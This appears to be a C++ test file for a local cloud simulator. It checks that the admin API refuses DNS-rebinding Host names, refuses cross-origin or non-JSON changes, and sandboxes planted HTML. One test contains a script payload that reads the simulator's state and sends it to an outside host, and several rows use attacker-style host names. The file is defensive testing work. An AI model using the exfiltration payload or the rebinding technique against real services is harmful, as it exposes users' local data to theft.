// The admin API and the console against what a web page on the developer's machine can send:
// a Host of its own name (DNS rebinding), changes as simple requests or from another origin,
// and pages planted with a reply fault.
#include "SimFixture.h"

namespace simtest {
namespace {

using GuardSimTest = SimTest;

TEST_F(GuardSimTest, OnlyTheSimulatorsOwnNamesReachTheAdminApiAndTheConsole) {
    const std::string port = std::to_string(m_sim.port());
    const struct {
        std::string host;  // "Host:" sends none
        const char* path;
        long status;
    } cases[] = {
        {"Host: rebind.attacker.example", "/_sim/state", 403},
        {"Host: rebind.attacker.example:" + port, "/_sim/state", 403},
        {"Host: 127.0.0.1.attacker.example:" + port, "/_sim/info", 403},
        {"Host: localhost.attacker.example", "/_sim/journal", 403},
        {"Host: rebind.attacker.example:" + port, "/_sim/ui/", 403},
        {"Host: rebind.attacker.example", "/_sim/events", 403},
        {"Host: rebind.attacker.example", "/", 403},
        {"Host:", "/_sim/state", 403},
        {"Host: [::1", "/_sim/state", 403},
        {"Host: localhost:http", "/_sim/state", 403},
        {"Host: 127.0.0.1:" + port, "/_sim/state", 200},
        {"Host: LocalHost", "/_sim/state", 200},
        {"Host: localhost:" + port, "/_sim/ui/", 200},
        {"Host: 127.9.8.7:1", "/_sim/info", 200},
        {"Host: [::1]:" + port, "/_sim/info", 200},
        {"Host: [0:0::1]", "/_sim/info", 200},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.host + " " + c.path);
        EXPECT_EQ(Request("GET", m_sim.url() + c.path, "", "", "", {c.host}).status, c.status);
        // Refusals alone are looked up in the journal. The lookup has to follow its request
        // directly, since it reads the last line.
        if (c.status != 403) continue;
        Json line = LastJournalLine(m_sim);
        EXPECT_EQ(TextOf(line.get(), "path"), c.path);
        EXPECT_EQ(TextOf(line.get(), "status"), "403");
        EXPECT_NE(TextOf(line.get(), "error").find("Host"), std::string::npos) << TextOf(line.get(), "error");
    }
    // What the SDK asks is no admin request: any Host it sends is served.
    EXPECT_EQ(Request("GET", m_sim.url() + "/v2/m", "", "alice:alice-pass", "", {"Host: cloud.example"}).status, 200);

    // A second simulator, because the allowed name is a start option. It is given as "Sim.Test"
    // and asked for as "sim.test", so letter case must not matter.
    CloudSim named({"--allow-host", "Sim.Test"});
    ASSERT_TRUE(named.running());
    const std::string namedPort = std::to_string(named.port());
    EXPECT_EQ(Request("GET", named.url() + "/_sim/state", "", "", "", {"Host: sim.test:" + namedPort}).status, 200);
    // The allowed name counts as an origin of the simulator too, even though this request goes to
    // the address from url() and not to that name.
    EXPECT_EQ(Request("POST", named.url() + "/_sim/devices/alice-nvr-1/offline", "", "", "",
                      {"Origin: http://sim.test:" + namedPort})
                  .status,
              200);
    EXPECT_EQ(Request("GET", named.url() + "/_sim/state", "", "", "", {"Host: other.test"}).status, 403);
    // Started as a bare process because this start is expected to fail: a bad option value must
    // end the simulator, not be dropped quietly.
    quorva::cloudsim::Process withPort({"--allow-host", "sim.test:80"}, QUORVA_CLOUDSIM_BINARY);
    EXPECT_FALSE(withPort.running()) << "a name for --allow-host has no port";
}

// Sends two tables of requests that differ mainly in their headers. The refused ones must leave
// the state as it was and write one journal line each; the accepted ones must take effect.
TEST_F(GuardSimTest, ChangesAreTypedJsonAndComeFromNoPageOrTheSimulatorsOwn) {
    const std::string port = std::to_string(m_sim.port());
    // The same body creates the user in the accepted table (201), so the refusals above it can
    // only come from the headers.
    const char* kUser = R"({"password":"owned"})";
    struct Case {
        const char* method;
        const char* path;
        const char* body;
        // Needs at least one entry, because the trace messages call back() on it.
        std::vector<std::string> headers;
        long status;
    };
    const Case refused[] = {
        // What a page of another origin sends without a preflight: a fetch in no-cors mode, a form.
        {"POST", "/_sim/users/mallory", kUser, {"Content-Type: text/plain"}, 415},
        {"POST", "/_sim/users/mallory", kUser, {"Content-Type: text/plain;charset=UTF-8", "Origin: null"}, 403},
        {"POST", "/_sim/users/mallory", kUser, {"Content-Type: application/x-www-form-urlencoded"}, 415},
        {"POST", "/_sim/users/mallory", kUser, {"Content-Type: multipart/form-data; boundary=x"}, 415},
        {"POST", "/_sim/users/mallory", kUser, {"Content-Type:"}, 415},
        {"POST", "/_sim/users/mallory", kUser, {"Content-Type: application/jsonx"}, 415},
        {"POST", "/_sim/reset", "", {"Content-Type:"}, 415},
        {"DELETE", "/_sim/journal", "", {"Content-Type: text/plain"}, 415},
        {"PUT", "/_sim/state", "{}", {"Content-Type: text/plain"}, 415},
        {"PATCH", "/_sim/devices/alice-nvr-1", R"({"online":false})", {"Content-Type: text/plain"}, 415},
        // Typed JSON, from another origin, a sandboxed page or the other scheme.
        {"POST", "/_sim/users/mallory", kUser, {"Origin: http://127.0.0.1:9"}, 403},
        {"POST", "/_sim/users/mallory", kUser, {"Origin: null"}, 403},
        {"POST", "/_sim/users/mallory", kUser, {"Origin: http://rebind.attacker.example:" + port}, 403},
        {"POST", "/_sim/users/mallory", kUser, {"Origin: https://127.0.0.1:" + port}, 403},
        {"POST", "/_sim/devices/alice-nvr-1/offline", "", {"Origin: http://localhost"}, 403},
    };
    const std::string before = Print(m_sim.state().get());
    // Emptied so that journal line i belongs to refused[i] further down.
    ASSERT_EQ(m_sim.admin("DELETE", "/_sim/journal").status, 200);
    for (const Case& c : refused) {
        SCOPED_TRACE(std::string(c.method) + " " + c.path + " " + c.headers.back());
        EXPECT_EQ(Request(c.method, m_sim.url() + c.path, c.body, "", "", c.headers).status, c.status);
    }
    // A status alone would not show a change that was carried out before the refusal was sent;
    // comparing the whole printed state does.
    EXPECT_EQ(Print(m_sim.state().get()), before);
    // Each refusal has its line.
    Json journal = m_sim.journal();
    // The exact count also shows that the admin reads made here leave no line of their own. It is
    // an assertion because the loop below indexes both lists together.
    ASSERT_EQ(cJSON_GetArraySize(journal.get()), static_cast<int>(sizeof(refused) / sizeof(refused[0])));
    for (size_t i = 0; i < sizeof(refused) / sizeof(refused[0]); ++i) {
        const cJSON* line = cJSON_GetArrayItem(journal.get(), static_cast<int>(i));
        EXPECT_EQ(TextOf(line, "status"), std::to_string(refused[i].status)) << Print(line);
        EXPECT_EQ(TextOf(line, "path"), refused[i].path) << Print(line);
    }

    // The console's own calls, the tools' (no Origin), and reads of any kind.
    const Case accepted[] = {
        {"POST", "/_sim/users/mallory", kUser, {"Origin: http://127.0.0.1:" + port}, 201},
        {"POST", "/_sim/devices/alice-nvr-1/offline", "", {"Origin: http://localhost:" + port}, 200},
        {"POST", "/_sim/devices/alice-cam-2/offline", "", {"Content-Type: Application/JSON; charset=utf-8"}, 200},
        {"GET", "/_sim/faults", "", {"Content-Type: text/plain", "Origin: http://127.0.0.1:9"}, 200},
    };
    // These run after the refused rows, so mallory does not exist yet and the first row gets 201.
    // The mixed-case type with a charset shows that the media type is compared without regard to
    // case or parameters, and the GET shows that type and origin are checked for changes only.
    for (const Case& c : accepted) {
        SCOPED_TRACE(std::string(c.method) + " " + c.path + " " + c.headers.back());
        EXPECT_EQ(Request(c.method, m_sim.url() + c.path, c.body, "", "", c.headers).status, c.status);
    }
    Json state = m_sim.state();
    EXPECT_NE(Find(state.get(), "users", "name", "mallory"), nullptr);
    // Read back from the state, since a 200 by itself would not prove that the device went
    // offline.
    EXPECT_EQ(TextOf(Find(state.get(), "devices", "name", "alice-cam-2"), "online"), "false");
}

// Plants an HTML page with a reply rule and fetches it back. The page shares the simulator's
// origin, so its script could read the admin API; the sandbox policy makes a browser give it an
// opaque origin and run no script.
TEST_F(GuardSimTest, AReplyFaultsBodyIsSandboxedAndNeverSniffed) {
    ASSERT_TRUE(m_sim.fault(R"({"route":"/pwn","fault":"reply","headers":{"Content-Type":"text/html"},
        "body":"<script>fetch('/_sim/state').then(r => r.text()).then(t => fetch('//elsewhere/?' + t))</script>"})"));
    HttpResult r = Request("GET", m_sim.url() + "/pwn");
    EXPECT_EQ(r.status, 200);
    // The line ending is part of each searched text, so the value must end there: "sandbox
    // allow-scripts" would not match.
    for (const char* header :
         {"Content-Type: text/html\r\n", "Content-Security-Policy: sandbox\r\n", "X-Content-Type-Options: nosniff\r\n"})
        EXPECT_NE(r.headers.find(header), std::string::npos) << header << r.headers;
    // A rule cannot take them off.
    for (const char* name : {"Content-Security-Policy", "x-content-type-options"}) {
        // The second name is in lower case, so the rule check has to ignore case as HTTP header
        // names do. The refusal comes when the rule is added, before any request could meet it.
        SCOPED_TRACE(name);
        HttpResult added =
            m_sim.admin("POST", "/_sim/faults",
                        std::string(R"({"route":"/x","fault":"reply","headers":{")") + name + R"(":"default-src *"}})");
        EXPECT_EQ(added.status, 400);
        EXPECT_NE(added.body.find("is set by the simulator"), std::string::npos) << added.body;
    }
}

}  // namespace
}  // namespace simtest
